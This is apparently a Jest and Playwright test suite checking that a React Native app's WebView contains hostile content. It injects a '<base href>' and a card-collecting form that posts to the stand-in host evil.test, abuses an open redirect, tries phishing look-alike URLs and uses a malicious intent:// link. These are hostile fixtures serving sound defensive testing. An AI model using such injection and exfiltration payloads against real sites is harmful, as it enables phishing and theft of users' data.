import { render } from '@testing-library/react-native';
import type { Page } from 'playwright-core';
import { Linking } from 'react-native';

import { AppProviders } from '../../src/app/AppProviders';
import { FIREBASE_AUTH_DOMAIN } from '../../src/config/settings';
import { RootNavigator } from '../../src/app/RootNavigator';
import { navigationRef, resetDeepLinksForTests } from '../../src/navigation/deepLinks';
import { fakeAuth, FakeUser } from '../fakes/react-native-firebase-auth';
import { describeWithChromium } from './chromium';
import { chromiumWebViews } from './ChromiumWebView';
import {
  FOREIGN_URL,
  currentWebView,
  newWebView,
  pageState,
  pingServer,
  renderRoute,
  settledAfterLoadEnd,
  until,
  useBrowserHarness,
  webViewAfter,
} from './harness';
import { SESSION_COOKIE, type LoggedRequest } from './webApp';

// The web app's faults as an attacker uses them: markup in a tipster's bio that the web app does
// not sanitise, and its open redirect "/out?to=". Every HTTPS host is the foreign server, which
// logs the host asked for, so anything that reaches a foreign origin shows in its log.

const EVIL = 'evil.test';
/**
 * The markup has to be encoded to stay one query value, since a bare & or # in it would cut it
 * short. The form test builds its expected address with this function too, so both sides are
 * encoded alike.
 */
const bioPath = (markup: string) => `/tipsters/evil?bio=${encodeURIComponent(markup)}`;
const go = (page: Page, url: string) =>
  page.evaluate((target) => {
    // Assigned inside the page, this is a navigation the page itself starts, and a relative target
    // such as /out?to= resolves against the page's own address.
    location.href = target;
  }, url);
const hostOf = (url: string) => new URL(url).host;

describeWithChromium('hostile pages, links and forms in Chromium', (executablePath) => {
  const harness = useBrowserHarness(executablePath);
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue();
  });
  afterEach(() => openURL.mockRestore());

  const foreign = (host?: string) =>
    harness.app.log.filter(
      (entry) => entry.site === 'foreign' && (host === undefined || entry.host === host),
    );
  const sessionCalls = (method: string) =>
    harness.app.log.filter(
      (entry: LoggedRequest) => entry.method === method && entry.path === '/api/auth/session',
    );

  it('a <base href> in the page sends neither the ID token nor the sign-out elsewhere', async () => {
    const user = new FakeUser('ana');
    fakeAuth.restore(user);
    renderRoute('WebPath', { path: bioPath(`<base href="https://${EVIL}/">`) });
    const view = await currentWebView();
    await until(() => sessionCalls('POST').length === 1);
    await settledAfterLoadEnd(view, 1);
    expect(await view.page.evaluate(() => document.baseURI)).toBe(`https://${EVIL}/`);

    user.idTokenRequest.succeedNext('id-token-ana-renewed');
    fakeAuth.emitIdTokenEvent(user);
    await until(() => sessionCalls('POST').length === 2);
    fakeAuth.signOut();
    await until(() => sessionCalls('DELETE').length === 1);
    // A fresh web view opens the web app's "/" by its absolute URL, whatever the page's <base>.
    const after = await webViewAfter(view);
    await until(async () => (await pageState(after.page)).path === '/');

    expect(
      harness.app.log
        .filter((entry) => entry.path === '/api/auth/session')
        .map((entry) => `${entry.site} ${entry.method} ${entry.body}`),
    ).toEqual([
      'web POST {"idToken":"id-token-ana-0"}',
      'web POST {"idToken":"id-token-ana-renewed"}',
      'web DELETE ',
    ]);
    expect(await pageState(after.page)).toMatchObject({
      url: `${harness.app.origin}/`,
      session: 'signed-out',
    });
    expect(await harness.context.cookies(harness.app.origin)).toEqual([]);
    expect(foreign()).toEqual([]);
    expect(openURL).not.toHaveBeenCalled();
  });

  it('sign-in pages load inside; look-alikes anyone can host go to the system, untouched', async () => {
    renderRoute('Home');
    const view = await currentWebView();
    await settledAfterLoadEnd(view, 1);

    const signIn = [
      'https://www.google.com/recaptcha/api2/anchor?k=1',
      'https://www.recaptcha.net/recaptcha/api.js',
      'https://apis.google.com/js/api.js',
      'https://www.gstatic.com/recaptcha/releases/x/recaptcha__es.js',
      `https://${FIREBASE_AUTH_DOMAIN}/__/auth/handler?apiKey=k&providerId=apple.com`,
      'https://identitytoolkit.googleapis.com/v1/projects',
      'https://api.twitter.com/oauth/authenticate?oauth_token=t',
      'https://x.com/i/flow/login',
      'https://appleid.apple.com/auth/authorize?client_id=c',
    ];
    for (const url of signIn) {
      await go(view.page, url);
      await until(() => view.page.url() === url);
      await until(async () => (await pageState(view.page)).path?.startsWith('foreign '));
      await view.page.goBack();
      await until(() => view.page.url() === `${harness.app.origin}/`);
    }
    expect(foreign().map((entry) => entry.host)).toEqual(
      expect.arrayContaining(signIn.map(hostOf)),
    );
    expect(openURL).not.toHaveBeenCalled();

    const hostile = [
      'https://storage.googleapis.com/bucket/login.html',
      'https://bucket.storage.googleapis.com/login.html',
      'https://storage.europe-west1.rep.googleapis.com/bucket/login.html',
      'https://storage.eu.rep.googleapis.com/bucket/login.html',
      'https://firebasestorage.googleapis.com/v0/b/x.appspot.com/o/login.html?alt=media',
      'https://evil.firebaseapp.com/__/auth/handler',
      'https://evil.web.app/login',
      'https://www.google.com/recaptchaevil',
    ];
    harness.app.log.length = 0;
    // One at a time: Chromium drops a navigation that a later one overtakes before its request,
    // so the stand-in (which asks at the request) would never be asked about it.
    for (const [sent, url] of hostile.entries()) {
      await go(view.page, url);
      await until(() => openURL.mock.calls.length === sent + 1);
    }
    await pingServer(view);
    expect(openURL.mock.calls.map(([url]) => url)).toEqual(hostile);
    expect(view.page.url()).toBe(`${harness.app.origin}/`);
    expect(foreign()).toEqual([]);
  });

  it('a redirect to a refused page is asked about again and goes to the system', async () => {
    renderRoute('Home');
    const view = await currentWebView();
    await settledAfterLoadEnd(view, 1);
    const target = 'https://storage.googleapis.com/bucket/login.html';

    // The web app's own open redirect, then one from the payment gateway.
    await go(view.page, `/out?to=${encodeURIComponent(target)}`);
    await until(() => openURL.mock.calls.length === 1);
    await go(view.page, `${FOREIGN_URL}/redirect?to=${encodeURIComponent(target)}`);
    await until(() => openURL.mock.calls.length === 2);
    await pingServer(view);

    expect(openURL.mock.calls).toEqual([[target], [target]]);
    expect(view.page.url()).toBe(`${harness.app.origin}/`);
    expect(foreign().map((entry) => `${entry.host} ${entry.path}`)).toEqual([
      `${hostOf(FOREIGN_URL)} /redirect?to=${encodeURIComponent(target)}`,
    ]);
  });

  it('a form posted to a foreign host is turned back to the page it left and goes to the system', async () => {
    fakeAuth.restore(new FakeUser('ana'));
    const form =
      `<form id="card" method="post" action="https://${EVIL}/collect">` +
      '<input name="card" value="4111111111111111"><button id="send">Pay</button></form>';
    renderRoute('WebPath', { path: bioPath(form) });
    const view = await currentWebView();
    await settledAfterLoadEnd(view, 1);
    await view.page.waitForSelector('#send');

    await view.page.click('#send');
    await until(() => openURL.mock.calls.length === 1);
    expect(openURL).toHaveBeenCalledWith(`https://${EVIL}/collect`);
    // The one turn-back there is: a fresh web view on the page the form was on, in the session.
    const back = await newWebView(view);
    await settledAfterLoadEnd(back, 1);
    expect(await pageState(back.page)).toMatchObject({
      url: `${harness.app.origin}${bioPath(form)}`,
      session: 'signed-in',
    });

    // Android sends a POST before it says anything of it: that request alone went out, with
    // the form's own fields and neither cookie nor token.
    expect(foreign().map((entry) => `${entry.host} ${entry.method} ${entry.path}`)).toEqual([
      `${EVIL} POST /collect`,
    ]);
    const [posted] = foreign();
    expect(posted!.body).toBe('card=4111111111111111');
    expect(posted!.cookie).not.toContain(SESSION_COOKIE);
    expect(chromiumWebViews().filter((instance) => instance.mounted)).toHaveLength(1);
  });

  it('an over-long link goes nowhere', async () => {
    renderRoute('Home');
    const view = await currentWebView();
    await settledAfterLoadEnd(view, 1);
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    try {
      await go(view.page, `https://${EVIL}/?q=${'a'.repeat(64 * 1024)}`);
      await until(() => warn.mock.calls.length === 1);
      expect(warn.mock.calls[0]).toEqual([
        '[webview] enlace descartado (demasiado largo), esquema:',
        'https',
      ]);
    } finally {
      warn.mockRestore();
    }
    await pingServer(view);
    expect(openURL).not.toHaveBeenCalled();
    expect(foreign()).toEqual([]);
    expect(view.page.url()).toBe(`${harness.app.origin}/`);
  });

  it('only the schemes a user leaves for reach the system; the app’s own links open inside', async () => {
    resetDeepLinksForTests();
    render(
      <AppProviders>
        <RootNavigator />
      </AppProviders>,
    );
    const home = await currentWebView();
    await settledAfterLoadEnd(home, 1);
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    try {
      for (const url of [
        'intent://scan/?token=t0k#Intent;scheme=zxing;end',
        'mailto:hola@zembrik.com',
        'intent:#Intent;component=com.evil/.Steal;end',
        'tel:+34600000000',
        'whatsapp://send?text=hola',
        'zembrik://pick/12',
      ]) {
        await go(home.page, url);
      }
      await until(() => navigationRef.getCurrentRoute()?.name === 'PickDetail');
      expect(openURL.mock.calls).toEqual([
        ['mailto:hola@zembrik.com'],
        ['tel:+34600000000'],
        ['whatsapp://send?text=hola'],
      ]);
      expect(warn.mock.calls).toEqual([
        ['[webview] enlace descartado (esquema no permitido), esquema:', 'intent'],
        ['[webview] enlace descartado (esquema no permitido), esquema:', 'intent'],
      ]);
    } finally {
      warn.mockRestore();
    }
    const pick = await until(() => (chromiumWebViews().at(-1) !== home ? currentWebView() : null));
    await settledAfterLoadEnd(pick, 1);
    expect(pick.page.url()).toBe(`${harness.app.origin}/pick/12`);
    expect(navigationRef.getRootState()?.routes.map((route) => route.name)).toEqual([
      'Home',
      'PickDetail',
    ]);
  });
});
